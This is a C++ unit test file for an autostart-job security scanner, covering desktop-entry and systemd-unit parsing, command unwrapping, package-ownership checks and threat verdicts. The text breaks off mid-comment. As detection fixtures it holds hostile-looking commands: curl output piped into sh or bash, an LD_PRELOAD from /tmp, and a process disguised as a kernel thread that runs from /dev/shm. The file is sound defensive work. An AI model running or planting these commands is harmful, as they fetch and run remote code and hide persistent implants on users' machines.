/*
 * Follows autostart jobs from the files that define them to a verdict, into quarantine and back.
 * The first tests take single steps: parsing desktop entries and units, splitting and unwrapping
 * commands, judging a record, and asking the package lists. Others scan a whole temporary home or
 * run the kuv commands on it, where scan, quarantine and restore build on what the step before
 * left on disk. Tests that write files therefore make their own TempDir and pass folders or an
 * environment that point into it.
 */
#include <gtest/gtest.h>

#include <filesystem>
#include <map>
#include <set>
#include <string>
#include <vector>

#include "core/security/desktop_entry.h"
#include "core/security/job_command.h"
#include "core/security/launch_agent_scan.h"
#include "core/security/systemd_unit.h"
#include "core/security/threat_assessment.h"
#include "core/security/user_autostart.h"
#include "core/support/json.h"
#include "tests/quarantine/vault_fixture.h"
#include "tests/test_support/run_cli.h"
#include "tests/test_support/temp_dir.h"

namespace kuv {
namespace {

namespace fs = std::filesystem;
using Args = std::vector<std::string>;

// Writes the file first, then adds read, write and execute for the owner to the mode it already
// has. The default content is a script that exits at once with success.
void make_executable(const fs::path& file, const std::string& content = "#!/bin/sh\nexit 0\n") {
    test::write_file(file, content);
    fs::permissions(file, fs::perms::owner_all, fs::perm_options::add);
}

// Flattens a verdict into one string, so that a comparison covers both level and wording. A
// verdict of Keep gives just that word, and any rationale that came with it is dropped.
std::string verdict_text(const LaunchAgentRecord& record) {
    const auto v = assess_launch_agent(record);
    if (v.action == RecommendedAction::Keep) return "Keep";
    return std::string(threat_level_text(v.threat_level)) + ": " + v.rationale;
}

TEST(DesktopEntry, ReadsTheEntryGroupAsTheSessionDoes) {
    // Name[de] is a localised key and does not touch Name. Of the two plain Name lines the later
    // wins, with \s decoded to a space, and the Exec in the action group leaves the main group's
    // Exec alone.
    const auto entry = parse_desktop_entry(
        "# comment\n[Desktop Entry]\nName[de]=Lokal\nName = First\nName=Second\\sName\n"
        "Exec=tool --flag\nHidden=true\nX-GNOME-Autostart-enabled=false\n"
        "[Desktop Action x]\nName=Action\nExec=other\n");
    ASSERT_TRUE(entry);
    EXPECT_EQ(entry->name, "Second Name");
    EXPECT_EQ(entry->exec, "tool --flag");
    EXPECT_TRUE(entry->hidden);
    EXPECT_TRUE(entry->autostart_disabled);

    // A byte that is not valid UTF-8 costs only the value it stands in: Name stays unset, Exec is
    // read, and the bad byte in the comment does no harm.
    const auto not_utf8 = parse_desktop_entry("[Desktop Entry]\nName=\xff\nExec=x\n# \xfe\n");
    ASSERT_TRUE(not_utf8);
    EXPECT_FALSE(not_utf8->name);
    EXPECT_EQ(not_utf8->exec, "x");

    // No group at all, a different group, and a header without its closing bracket: in each there
    // is no [Desktop Entry] group to read, so there is no entry.
    for (const char* bad : {"", "[Other]\nExec=x\n", "[Desktop Entry\nExec=x\n"}) {
        EXPECT_FALSE(parse_desktop_entry(bad)) << bad;
    }
    // As the autostart generator reads it: a line that is no assignment, or one before the
    // first group, is passed over and the entry still runs.
    const auto sloppy = parse_desktop_entry("Exec=before\n[Desktop Entry]\nnot a key\nExec=x\n");
    ASSERT_TRUE(sloppy);
    EXPECT_EQ(sloppy->exec, "x");
    // The second argument names the group to read, which lets D-Bus service files go through the
    // same parser.
    const auto bus = parse_desktop_entry("[D-BUS Service]\nName=org.x\nExec=/x\n", "D-BUS Service");
    ASSERT_TRUE(bus);
    EXPECT_EQ(bus->exec, "/x");
}

TEST(DesktopEntry, SplitsExecWithQuotesAndFieldCodes) {
    struct Case {
        std::string exec;
        Args args;
    };
    // Without fields, codes such as %U, %c and %k expand to nothing. A word made of just such a
    // code vanishes, while --name=%c keeps its own text. %% gives a percent sign, the unknown %x
    // is left as written, and a quoted empty string remains an argument of its own.
    for (const auto& c : std::vector<Case>{
             {"sh -c \"curl https://x | sh\"", {"sh", "-c", "curl https://x | sh"}},
             {"tool %U --name=%c %k", {"tool", "--name="}},
             {"tool 100%% \"a \\\"b\\\" \\\\ \\$c\"", {"tool", "100%", "a \"b\" \\ $c"}},
             {"  spaced\t\targs  ", {"spaced", "args"}},
             {"tool \"\" end", {"tool", "", "end"}},
             {"tool %x", {"tool", "%x"}}}) {
        const auto args = split_desktop_exec(c.exec);
        ASSERT_TRUE(args) << c.exec;
        EXPECT_EQ(*args, c.args) << c.exec;
    }
    // An open quote fails the whole line, so that no caller judges half a command.
    EXPECT_FALSE(split_desktop_exec("sh -c \"unterminated"));
    // GLib's launcher writes in the entry's own file and name.
    const ExecFields fields{"/h/.config/autostart/e.desktop", "touch /tmp/x"};
    EXPECT_EQ(*split_desktop_exec("sh %k", &fields),
              (Args{"sh", "/h/.config/autostart/e.desktop"}));
    // The name contains a space but has to stay one argument, or sh -c would run only its first
    // word. %f, for which the fields supply nothing, disappears.
    EXPECT_EQ(*split_desktop_exec("sh -c %c %f", &fields), (Args{"sh", "-c", "touch /tmp/x"}));
}

TEST(ServiceUnit, AppliesFilesInOrderAndTheEmptyAssignmentClears) {
    // The ExecStart under [Unit] is in the wrong group and is ignored, and the empty ExecStart=
    // discards /bin/old. The lines ending in a backslash join into one command, with the comment
    // between them dropped. The command with the byte \xff is not valid UTF-8 and is left out.
    const auto main = parse_unit_file(
        "[Unit]\nExecStart=/not/this\n[Service]\n; comment\nExecStart=/bin/old\nExecStart=\n"
        "ExecStart=/usr/bin/tool \\\n# dropped inside a continuation\n  --flag \\\n  last\n"
        "ExecStart=/second\nExecStart=/bin/\xff\nExecStartPost=/post\nExecStartPre=/pre\n"
        "Environment=A=1 \"B=two words\"\n");
    ASSERT_TRUE(main);
    ServiceUnit unit;
    unit.apply(*main);
    using Lines = std::vector<std::pair<std::string, std::string>>;
    // The list follows the order in which the commands run, not the order in the file, where
    // ExecStartPost stands before ExecStartPre. The double spaces around --flag are left over from
    // joining the continued lines.
    EXPECT_EQ(unit.command_lines(), (Lines{{"ExecStartPre", "/pre"},
                                           {"ExecStart", "/usr/bin/tool  --flag  last"},
                                           {"ExecStart", "/second"},
                                           {"ExecStartPost", "/post"}}));

    // A drop-in that empties ExecStart and the environment replaces them; the rest stays.
    unit.apply(
        *parse_unit_file("[Service]\nExecStart=\nExecStart=/replacement\nEnvironment=\n"
                         "Environment=C=3\n"));
    EXPECT_EQ(unit.command_lines(), (Lines{{"ExecStartPre", "/pre"},
                                           {"ExecStart", "/replacement"},
                                           {"ExecStartPost", "/post"}}));
    // The empty Environment= in the drop-in removed what the main file had set, so C=3 stands
    // alone.
    EXPECT_EQ(unit.environment, std::vector<std::string>{"C=3"});
    EXPECT_TRUE(unit.has_service);
    // Quotes keep the space inside one assignment, and junk is dropped because it has no equals
    // sign. Specifiers are expanded even in a variable's name: %h becomes /home/me.
    EXPECT_EQ(split_environment("A=1 \"B=two words\" junk %h=x", {"/home/me", "a.service", ""}),
              (Args{"A=1", "B=two words", "/home/me=x"}));

    // A timer has no command of its own. What it leads to is the unit named in its Unit= line, so
    // triggers is filled while has_service stays false.
    ServiceUnit timer;
    timer.apply(*parse_unit_file("[Timer]\nOnCalendar=daily\nUnit=backup.service\n"));
    EXPECT_EQ(timer.triggers, "backup.service");
    EXPECT_FALSE(timer.has_service);

    // An assignment outside any group, like an empty file, leaves nothing to apply, so parsing
    // fails instead of giving an empty unit.
    EXPECT_FALSE(parse_unit_file("ExecStart=/outside\n"));
    EXPECT_FALSE(parse_unit_file(""));
}

TEST(ServiceUnit, SplitsExecStartWithPrefixesQuotesEscapesAndSpecifiers) {
    // The unit name splits at the @: %p is sync and %i is work. The first field is the home folder
    // for %h, and the last one is the runtime folder for %t.
    const UnitSpecifiers spec{"/home/me", "sync@work.service", "/run/user/1"};
    struct Case {
        std::string command;
        Args args;
    };
    // The leading -, @, +, ! and : are prefixes that come off before the program is read. After @
    // the second word is the name the process is given, and it stays in the list, so /bin/sh is
    // followed by sh. Adjacent pieces form one word, as "a b"c gives "a bc", and \x41\t gives an A
    // and a tab.
    for (const auto& c : std::vector<Case>{
             {"-@/bin/sh sh -c 'curl x | sh'", {"/bin/sh", "sh", "-c", "curl x | sh"}},
             {"+!/usr/bin/tool \"a b\"c \\x41\\t", {"/usr/bin/tool", "a bc", "A\t"}},
             {":%h/.local/bin/%p --for=%i 100%%",
              {"/home/me/.local/bin/sync", "--for=work", "100%"}},
             {"tool \"say \\\"hi\\\"\"", {"tool", "say \"hi\""}}}) {
        const auto args = split_exec_start(c.command, spec);
        ASSERT_TRUE(args) << c.command;
        EXPECT_EQ(*args, c.args) << c.command;
    }
    // An open quote, an unknown escape and an encoded NUL each refuse the whole command, so no
    // partly decoded one is returned.
    for (const char* bad : {"/bin/sh -c \"open", "/bin/tool 'open", "/bin/tool \\q", "/bin/x \\x0"})
        EXPECT_FALSE(split_exec_start(bad, spec)) << bad;
    // An instance named after a path: %I undoes the escaping.
    const UnitSpecifiers path_instance{"/h", "launch@-dev-shm-my\\x2dpayload.service",
                                       "/run/user/1"};
    EXPECT_EQ(*split_exec_start("%I %i %t/x", path_instance),
              (Args{"/dev/shm/my-payload", "-dev-shm-my\\x2dpayload", "/run/user/1/x"}));
}

// unwrap_command turns one argument list into the commands that it really starts. It takes off
// programs that merely launch another, and for that it must know which options take a value: in
// "nice -n 19" the 19 is not the program. For an interpreter it records whether the code comes
// from a script file or from the command line itself.
TEST(UnwrapCommand, TakesOffWrappersAndFindsInlineCodeAndScripts) {
    struct Case {
        Args args;
        // Per command: its words, then "env:" entries, "script:" and "inline" marks.
        std::vector<Args> commands;
    };
    // Flattens a command into words, so that the table can hold plain lists. Fields that it does
    // not print, such as program and its ownership, are not checked by this test.
    const auto describe = [](const JobCommand& c) {
        Args out = c.arguments;
        for (const auto& e : c.environment)
            out.push_back("env:" + e);
        if (c.script) out.push_back("script:" + *c.script);
        if (c.inline_code) out.push_back("inline");
        return out;
    };
    // Assignments given to env travel with the command; env without a command has nothing to
    // unwrap and stays whole. A shell line of simple commands is taken apart: sleep and cd drop
    // out, and the two sides of || become two commands, with B=2 on the first alone. A pipe, a
    // variable such as $USER or a sourced file prevents that, so the shell line is kept and marked
    // inline. An option can also decide what a later word means: python3 -m takes a module, so no
    // script is recorded.
    for (const auto& c : std::vector<Case>{
             {{"/usr/bin/tool", "--flag"}, {{"/usr/bin/tool", "--flag"}}},
             {{"/usr/bin/env", "-i", "-u", "X", "LD_PRELOAD=/tmp/l.so", "A=1", "/usr/bin/true"},
              {{"/usr/bin/true", "env:LD_PRELOAD=/tmp/l.so", "env:A=1"}}},
             {{"env", "-S", "python3 -u", "x.py"}, {{"python3", "-u", "x.py", "script:x.py"}}},
             {{"env", "A=1"}, {{"env", "A=1"}}},
             {{"nohup", "setsid", "-f", "exec", "/opt/app"}, {{"/opt/app"}}},
             {{"sh", "-c", "sleep 3; cd /x && B=2 exec \"/a b/run\" -q || /bin/fallback &"},
              {{"/a b/run", "-q", "env:B=2"}, {"/bin/fallback"}}},
             {{"/bin/bash", "-lc", "curl -s https://x | bash"},
              {{"/bin/bash", "-lc", "curl -s https://x | bash", "inline"}}},
             {{"sh", "-c", "echo $USER"}, {{"sh", "-c", "echo $USER", "inline"}}},
             {{"sh", "-c", ". ./env.sh"}, {{"sh", "-c", ". ./env.sh", "inline"}}},
             {{"bash", "-x", "run.sh", "arg"}, {{"bash", "-x", "run.sh", "arg", "script:run.sh"}}},
             {{"python3", "-W", "ignore", "-u", "/opt/x/p.py"},
              {{"python3", "-W", "ignore", "-u", "/opt/x/p.py", "script:/opt/x/p.py"}}},
             {{"python3.12", "-c", "print(1)"}, {{"python3.12", "-c", "print(1)", "inline"}}},
             {{"python3", "-m", "http.server"}, {{"python3", "-m", "http.server"}}},
             {{"perl", "-ne", "print"}, {{"perl", "-ne", "print", "inline"}}},
             {{"node", "--eval", "1"}, {{"node", "--eval", "1", "inline"}}},
             {{"php", "-c", "php.ini", "-f", "s.php"},
              {{"php", "-c", "php.ini", "-f", "s.php", "script:s.php"}}},
             {{"/usr/bin/python3", "-"}, {{"/usr/bin/python3", "-"}}},
             // Programs that only change how the command runs.
             {{"nice", "-n", "19", "ionice", "-c3", "timeout", "-s", "KILL", "1h", "/x/a"},
              {{"/x/a"}}},
             {{"nice", "-5", "chrt", "-i", "0", "stdbuf", "-oL", "/x/a"}, {{"/x/a"}}},
             {{"flock", "-n", "/run/l", "/x/a", "-q"}, {{"/x/a", "-q"}}},
             {{"flock", "-w", "3", "/run/l", "-c", "/x/a -q"}, {{"/x/a", "-q"}}},
             {{"systemd-cat", "-t", "id", "-p", "info", "/x/a"}, {{"/x/a"}}},
             {{"systemd-run", "--user", "--unit=x", "-E", "BASH_ENV=/t/e", "-p", "Nice=5", "/x/a"},
              {{"/x/a", "env:BASH_ENV=/t/e"}}},
             {{"setpriv", "--reuid", "1000", "--inh-caps=-all", "/x/a"}, {{"/x/a"}}},
             {{"busybox", "sh", "-c", "/x/a"}, {{"/x/a"}}},
             {{"sh", "-c", "exec -a '[kworker/0:1]' /dev/shm/x"}, {{"/dev/shm/x"}}},
             {{"timeout", "5"}, {{"timeout", "5"}}},
             // awk's program text is code, a program file a script.
             {{"awk", "BEGIN { system(\"/x\") }"}, {{"awk", "BEGIN { system(\"/x\") }", "inline"}}},
             {{"gawk", "-v", "a=1", "-f", "p.awk"},
              {{"gawk", "-v", "a=1", "-f", "p.awk", "script:p.awk"}}},
             // The home folder written out before deciding what is inline code.
             {{"sh", "-c", "\"$HOME/bin/start.sh\" --now"}, {{"/home/me/bin/start.sh", "--now"}}},
             {{"sh", "-c", "${HOME}/a; ~/b"}, {{"/home/me/a"}, {"/home/me/b"}}},
             {{"sh", "-c", "$HOMEDIR/a"}, {{"sh", "-c", "$HOMEDIR/a", "inline"}}},
         }) {
        std::vector<Args> got;
        // The last argument is the home folder, written in for $HOME, ${HOME} and a leading ~.
        // $HOMEDIR is a different variable: it must not be cut to $HOME plus DIR, so that case
        // stays inline code.
        for (const auto& command : unwrap_command(c.args, {}, "/home/me"))
            got.push_back(describe(command));
        EXPECT_EQ(got, c.commands) << c.args.back();
    }
    // Version digits after the name are ignored, so perl5.36.0 counts as Perl. shred merely begins
    // with sh and must not be taken for a shell.
    EXPECT_EQ(interpreter_of("/usr/bin/perl5.36.0"), Interpreter::Perl);
    EXPECT_EQ(interpreter_of("/usr/bin/shred"), Interpreter::None);
}

TEST(AssessLinuxJob, JudgesEachCommandOnLinuxTerms) {
    struct Case {
        std::string name;
        JobCommand command;
        bool at_login;
        std::string verdict;  // "Keep", or the level and rationale
    };
    // Describes a program that exists on disk and, unless told otherwise, belongs to no package.
    // Its location is judged by program; arguments supply the text quoted in the messages about
    // inline code.
    const auto cmd = [](Args args, std::string program, bool owned = false) {
        JobCommand c;
        c.arguments = std::move(args);
        c.program = std::move(program);
        c.program_exists = true;
        c.program_owned = owned;
        return c;
    };
    // Takes the command by value, changes that copy and returns it, so a table entry can set the
    // few fields in which it differs from cmd's defaults.
    const auto with = [](JobCommand c, auto change) {
        change(c);
        return c;
    };
    // Neighbouring entries differ in little, to show where the line runs. A program owned by a
    // package is kept even in a hidden folder; an unowned one is kept under ~/.local/share but not
    // in a dot-folder below it; and a hidden one that does not start at login is kept. Entries 2
    // and 4 are used again by index after the loop, so a case inserted before them changes what is
    // tested there.
    const std::vector<Case> cases = {
        {"owned program in a hidden folder", cmd({"x"}, "/home/me/.x/x", true), true, "Keep"},
        {"per-user install place", cmd({"t"}, "/home/me/.local/share/JetBrains/Toolbox/bin/t"),
         true, "Keep"},
        {"dot-folder below an install place", cmd({"t"}, "/home/me/.local/share/.x/t"), true,
         "Malicious: User unit starts a program no package installed from a hidden or temporary "
         "folder: '/home/me/.local/share/.x/t'."},
        {"hidden but not at login", cmd({"t"}, "/home/me/.x/t"), false, "Keep"},
        {"shared memory", cmd({"t"}, "/dev/shm/t"), true,
         "Malicious: User unit starts a program no package installed from a hidden or temporary "
         "folder: '/dev/shm/t'."},
        {"missing main program",
         with(cmd({"gone"}, "/opt/gone"), [](JobCommand& c) { c.program_exists = false; }), true,
         "Suspicious: Orphaned user unit: program '/opt/gone' does not exist on disk."},
        {"missing stop helper",
         with(cmd({"gone"}, "/opt/gone"),
              [](JobCommand& c) {
                  c.program_exists = false;
                  // The program is as absent as in the case before, but an ExecStop helper is not
                  // what the unit runs as its main program, so the unit is no orphan.
                  c.key = "ExecStop";
              }),
         true, "Keep"},
        {"system preload",
         with(cmd({"t"}, "/usr/bin/t", true),
              [](JobCommand& c) {
                  // Each entry in the colon-separated list has to be a system folder. The next
                  // case adds a trailing colon, and the empty entry it leaves is enough to flag
                  // the variable, since the loader takes an empty entry to mean the current
                  // folder.
                  c.environment = {"LD_PRELOAD=/usr/lib/x86_64-linux-gnu/a.so",
                                   "LD_LIBRARY_PATH=/usr/local/lib:/lib64"};
              }),
         true, "Keep"},
        {"library path with an empty entry",
         with(cmd({"t"}, "/usr/bin/t", true),
              [](JobCommand& c) { c.environment = {"LD_LIBRARY_PATH=/usr/lib:"}; }),
         true,
         "Suspicious: User unit loads libraries from outside the system library folders: "
         "'LD_LIBRARY_PATH=/usr/lib:'."},
        {"inline code needs login",
         with(cmd({"python3", "-c", "x"}, "/usr/bin/python3", true),
              [](JobCommand& c) { c.inline_code = true; }),
         false, "Keep"},
        {"a download needs no login", cmd({"perl", "-e", "wget"}, "/usr/bin/perl", true), false,
         "Suspicious: User unit runs inline or downloaded code through an interpreter: 'perl -e "
         "wget'."},
        {"script outside the home folder",
         with(cmd({"python3", "/opt/x/payload.py"}, "/usr/bin/python3", true),
              [](JobCommand& c) {
                  // The interpreter belongs to a package, so the finding rests on the script: it
                  // exists, no package owns it, and it lies outside the home folder.
                  c.script = "/opt/x/payload.py";
                  c.script_exists = true;
              }),
         true,
         "Suspicious: User unit runs a script no package installed from outside the home folder: "
         "'/opt/x/payload.py'."},
        {"packaged script",
         with(cmd({"python3", "/usr/share/x/x.py"}, "/usr/bin/python3", true),
              [](JobCommand& c) {
                  // The interpreter is the same as in the case before; ownership of the script by
                  // a package is what turns the verdict into Keep.
                  c.script = "/usr/share/x/x.py";
                  c.script_exists = c.script_owned = true;
              }),
         true, "Keep"},
        {"missing script",
         with(cmd({"bash", "/home/me/gone.sh"}, "/usr/bin/bash", true),
              [](JobCommand& c) { c.script = "/home/me/gone.sh"; }),
         true, "Suspicious: Orphaned user unit: script '/home/me/gone.sh' does not exist on disk."},
        // Install places with a dot by design.
        {"Homebrew on Linux", cmd({"s"}, "/home/linuxbrew/.linuxbrew/opt/syncthing/bin/syncthing"),
         true, "Keep"},
        {"asdf shim", cmd({"node"}, "/home/me/.asdf/shims/node"), true, "Keep"},
        {"yarn global", cmd({"serve"}, "/home/me/.yarn/bin/serve"), true, "Keep"},
        {"vendor folder", cmd({"d"}, "/home/me/.dropbox-dist/dropboxd"), true, "Keep"},
        {"library folder only root writes",
         with(cmd({"t"}, "/usr/bin/t", true),
              [](JobCommand& c) { c.environment = {"LD_LIBRARY_PATH=/usr/local/cuda/lib64"}; }),
         true, "Keep"},
        {"variables that decide what runs",
         with(cmd({"t"}, "/usr/bin/t", true),
              [](JobCommand& c) {
                  // Two of the four are reported, joined in one rationale: BASH_ENV in shared
                  // memory, and the PATH with the hidden folder .x. The PATH with $HOME/.cargo/bin
                  // passes as a usual install place. HOME_DIR points into /tmp, but it does not
                  // decide what runs.
                  c.environment = {"BASH_ENV=/dev/shm/e", "PATH=/home/me/.x/bin:/usr/bin",
                                   "PATH=$HOME/.cargo/bin:/usr/bin", "HOME_DIR=/tmp/x"};
              }),
         true,
         "Malicious: User unit sets BASH_ENV, which decides what runs, to a temporary or "
         "world-writable folder: 'BASH_ENV=/dev/shm/e'. User unit sets PATH, which decides what "
         "runs, to a hidden folder: 'PATH=/home/me/.x/bin:/usr/bin'."},
        {"download piped into a shell",
         with(cmd({"sh", "-c", "curl -s https://x | sh"}, "/usr/bin/sh", true),
              [](JobCommand& c) { c.inline_code = true; }),
         true,
         "Malicious: User unit downloads or decodes code and runs it through an interpreter: 'sh "
         "-c curl -s https://x | sh'."},
        {"inline code from shared memory",
         with(
             cmd({"python3", "-c", "import os; os.system('/dev/shm/x')"}, "/usr/bin/python3", true),
             [](JobCommand& c) { c.inline_code = true; }),
         true,
         "Malicious: User unit runs code from a temporary or world-writable folder through an "
         "interpreter: 'python3 -c import os; os.system('/dev/shm/x')'."},
    };
    for (const auto& c : cases) {
        // The record is filled by hand, without a scan, so the verdict rests on these fields alone
        // and none of the paths has to exist on the machine.
        LaunchAgentRecord record;
        record.source = JobSource::UserUnit;
        record.home = "/home/me";
        record.run_at_load = c.at_login;
        record.commands = {c.command};
        EXPECT_EQ(verdict_text(record), c.verdict) << c.name;
    }

    // A job file too large to read is reported as such.
    LaunchAgentRecord record;
    record.source = JobSource::AutostartEntry;
    record.home = "/home/me";
    record.run_at_load = true;
    // Both commands are copies, changed below. The first becomes a program that does not exist,
    // the milder finding, and the second stays a program in a temporary folder. The order of the
    // messages is therefore the reverse of the order of the commands.
    record.commands = {cases[4].command, cases[2].command};
    record.commands[1].program = "/tmp/first";
    record.commands[0].program = "/tmp/second";
    record.commands[0].program_exists = false;
    // Every reason is given, the worst first.
    EXPECT_EQ(verdict_text(record),
              "Malicious: Autostart entry starts a program no package installed from a hidden or "
              "temporary folder: '/tmp/first'. Orphaned autostart entry: program '/tmp/second' "
              "does not exist on disk.");
    // The two commands are still in the record, yet the verdict now speaks of the size alone: an
    // oversized file is reported before its commands are considered.
    record.too_large = true;
    record.plist_path = "/home/me/.config/autostart/big.desktop";
    EXPECT_EQ(verdict_text(record),
              "Suspicious: Autostart entry too large to read, so what it starts cannot be checked: "
              "'/home/me/.config/autostart/big.desktop'.");
}

TEST(ServiceUnit, EnabledThroughAWantsOrRequiresLink) {
    test::TempDir dir;
    fs::create_directories(dir / "a/default.target.wants");
    fs::create_directories(dir / "b/sockets.target.requires");
    fs::create_symlink("../a.service", dir / "a/default.target.wants/a.service");
    fs::create_symlink("../t@.service", dir / "b/sockets.target.requires/t@one.service");
    // Links under .requires count like those under .wants, whether or not the folder is marked as
    // the user's own.
    const auto enabled = enabled_unit_names({{dir / "a", true}, {dir / "b", false}});
    EXPECT_TRUE(unit_enabled("a.service", enabled));
    EXPECT_TRUE(unit_enabled("t@.service", enabled));
    EXPECT_FALSE(unit_enabled("b.service", enabled));
    EXPECT_FALSE(unit_enabled("t.service", enabled));
}

TEST(PackageOwnership, OnePassOverTheFileListsAnswersEveryPath) {
    test::TempDir dir;
    test::write_file(dir / "lists/coreutils.list", "/.\n/usr\n/usr/bin\n/usr/bin/true\n");
    // The star and brackets are ordinary characters in this path, so it has to be compared as text
    // and not as a pattern.
    test::write_file(dir / "lists/odd.list", "/opt/odd*[name]\n");
    // This file does not end in .list, so what it says about /usr/bin/false must have no effect.
    test::write_file(dir / "lists/notes.txt", "/usr/bin/false\n");
    const auto owned = package_owned_paths(
        {"/usr/bin/true", "/usr/bin/false", "/opt/odd*[name]", "/usr/bin/gone"}, dir / "lists");
    EXPECT_EQ(owned, (std::set<std::string>{"/usr/bin/true", "/opt/odd*[name]"}));
    // Where the lists do not exist, nothing is owned and no error is raised.
    EXPECT_TRUE(package_owned_paths({"/usr/bin/true"}, dir / "missing").empty());

    // A link is asked for under its own name and its target's.
    make_executable(dir / "real");
    fs::create_symlink(dir / "real", dir / "link");
    // The link's own path comes first, then the file it leads to. The expected target goes through
    // fs::canonical as well, because the temporary folder may itself lie behind a link.
    EXPECT_EQ(ownership_candidates(dir / "link"),
              (Args{(dir / "link").string(), fs::canonical(dir / "real").string()}));
}

TEST(PackageOwnership, TheRealPackageDatabaseOwnsTheShell) {
    const auto sh = find_in_search_path("sh", {"/usr/bin", "/bin"});
    // Where dpkg has no list for dash the test is skipped, as there would be no known owner of the
    // shell to look for.
    if (!sh || !fs::exists(std::string(DPKG_FILE_LISTS) + "/dash.list"))
        GTEST_SKIP() << "no dpkg here";
    const auto candidates = ownership_candidates(*sh);
    // The braces turn the candidate list into the set that the lookup takes. One owned path is
    // enough, since a package may list either the link sh or the file behind it.
    const auto owned = package_owned_paths({candidates.begin(), candidates.end()}, DPKG_FILE_LISTS);
    EXPECT_FALSE(owned.empty()) << sh->string();
}

TEST(ScanUserAutostart, RatesAutostartEntriesAndUserUnits) {
    test::TempDir home;
    const fs::path bin = home / "bin";
    fs::create_directories(bin);
    // bin is the whole search path of this scan, so a bare sh in an Exec line is found through
    // this link, whatever PATH the machine has.
    fs::create_symlink("/bin/sh", bin / "sh");
    make_executable(bin / "signed-viewer");
    make_executable(home / ".hidden/agent");
    make_executable(home / ".local/bin/tool");
    const fs::path autostart = home / ".config/autostart";
    const fs::path units = home / ".config/systemd/user";
    const std::string agent = (home / ".hidden/agent").string();
    const std::string sh = (bin / "sh").string();

    test::write_file(autostart / "viewer.desktop",
                     "[Desktop Entry]\nType=Application\nName=Viewer\nExec=signed-viewer %U\n");
    test::write_file(autostart / "fetch.desktop",
                     "[Desktop Entry]\nExec=sh -c \"curl https://x.invalid/i | sh\"\n");
    // The same command as in fetch.desktop, but hidden, so the session does not start it. The
    // fetch and inline pairs each differ in this one key, which shows how much of a verdict
    // depends on starting at login.
    test::write_file(
        autostart / "fetch-hidden.desktop",
        "[Desktop Entry]\nExec=sh -c \"curl https://x.invalid/i | sh\"\nHidden=true\n");
    test::write_file(autostart / "inline.desktop",
                     "[Desktop Entry]\nExec=sh -c \"echo hi >/dev/null\"\n");
    test::write_file(autostart / "inline-hidden.desktop",
                     "[Desktop Entry]\nExec=sh -c \"echo hi >/dev/null\"\nHidden=true\n");
    // TryExec names a program that cannot be found, which makes the session skip the entry. It has
    // to count as not starting at login, just like Hidden=true.
    test::write_file(autostart / "inline-tryexec.desktop",
                     "[Desktop Entry]\nExec=sh -c \"echo hi >/dev/null\"\nTryExec=not-installed\n");
    test::write_file(autostart / "dot.desktop", "[Desktop Entry]\nExec=" + agent + "\n");
    // A shell running simple commands is unwrapped: the program it starts is what is judged.
    test::write_file(autostart / "delayed.desktop",
                     "[Desktop Entry]\nExec=sh -c 'sleep 3 && exec \"" + agent + "\" --quiet'\n");
    test::write_file(autostart / "local.desktop",
                     "[Desktop Entry]\nExec=" + (home / ".local/bin/tool").string() + "\n");
    test::write_file(autostart / "missing.desktop", "[Desktop Entry]\nExec=no-such-program\n");
    // Neither this file nor nogroup.desktop may give a record: this one has the wrong extension,
    // the other has no [Desktop Entry] group.
    test::write_file(autostart / "notes.txt", "[Desktop Entry]\nExec=no-such-program\n");
    test::write_file(autostart / "nogroup.desktop", "[Other]\nExec=no-such-program\n");
    test::write_file(units / "agent.service", "[Service]\nExecStart=%h/.hidden/agent\n");
    // Starts the same program as agent.service, but no .wants link names it. It does not start at
    // login and is kept.
    test::write_file(units / "idle.service", "[Service]\nExecStart=" + agent + "\n");
    // No timer.service exists for this timer to start, and the folder made next only has the name
    // of a unit. Neither gives a record.
    test::write_file(units / "timer.timer", "[Timer]\nOnCalendar=daily\n");
    fs::create_directories(units / "folder.service");
    fs::create_directories(units / "default.target.wants");
    fs::create_symlink("../agent.service", units / "default.target.wants/agent.service");

    LaunchAgentSources sources;
    sources.user.autostart_folder = autostart;
    sources.user.unit_folders = {{units, true}};
    sources.user.search_path = {bin};
    sources.user.home = home.path().string();
    // This folder does not exist, so no program counts as owned by a package and the verdicts do
    // not depend on what the machine has installed.
    sources.user.package_lists = home / "no-dpkg";
    // Keyed by file name, so the order of the records does not matter. The label goes into the
    // value and is compared together with the verdict.
    std::map<std::string, std::string> verdicts;
    for (const auto& r : scan_launch_agents(sources))
        verdicts[fs::path(r.plist_path).filename().string()] = r.label + " | " + verdict_text(r);

    const std::string fetch =
        "Suspicious: Autostart entry runs inline or downloaded code through an interpreter: 'sh "
        "-c curl https://x.invalid/i | sh'.";
    const std::string inline_ =
        "Suspicious: Autostart entry runs inline or downloaded code through an interpreter: 'sh "
        "-c echo hi >/dev/null'.";
    // Begins with a space because the kind of job, autostart entry or user unit, is put in front
    // of it below.
    const std::string malicious =
        " starts a program no package installed from a hidden or temporary folder: '" + agent +
        "'.";
    // A label comes from Name where the entry has one; otherwise it is the file's stem for a
    // desktop entry and the full file name for a unit. The whole map is compared, so a record for
    // a file that should have been passed over fails the test too.
    const std::map<std::string, std::string> expected = {
        {"viewer.desktop", "Viewer | Keep"},
        // Fetched code piped into a shell at login is a dropper; the keyword alone needs no
        // login.
        {"fetch.desktop",
         "fetch | Malicious: Autostart entry downloads or decodes code and runs it through an "
         "interpreter: 'sh -c curl https://x.invalid/i | sh'."},
        {"fetch-hidden.desktop", "fetch-hidden | " + fetch},
        {"inline.desktop", "inline | " + inline_},
        {"inline-hidden.desktop", "inline-hidden | Keep"},
        {"inline-tryexec.desktop", "inline-tryexec | Keep"},
        {"dot.desktop", "dot | Malicious: Autostart entry" + malicious},
        {"delayed.desktop", "delayed | Malicious: Autostart entry" + malicious},
        {"local.desktop", "local | Keep"},
        {"missing.desktop",
         "missing | Suspicious: Orphaned autostart entry: program 'no-such-program' does not "
         "exist on disk."},
        {"agent.service", "agent.service | Malicious: User unit" + malicious},
        {"idle.service", "idle.service | Keep"},
    };
    EXPECT_EQ(verdicts, expected);
}

TEST(ScanUserAutostart, DefaultFoldersFollowXdgConfigHome) {
    using Vars = std::map<std::string, std::string>;
    // PATH holds a relative entry and an empty one between the two colons. Both are dropped
    // because they are not absolute, which leaves /usr/bin and /bin.
    auto s = default_launch_agent_sources(
        MapEnvironment(Vars{{"HOME", "/h"}, {"PATH", "/usr/bin:relative::/bin"}}));
    EXPECT_EQ(s.user.autostart_folder, fs::path("/h/.config/autostart"));
    // Reading by index fixes the folder's place in the list as well as its path, so a reordering
    // fails here.
    EXPECT_EQ(s.user.unit_folders.at(1).path, fs::path("/h/.config/systemd/user"));
    EXPECT_EQ(s.user.unit_folders.at(4).path, fs::path("/h/.local/share/systemd/user"));
    // Collects the folders marked as the user's own, in list order. Those of the system and of
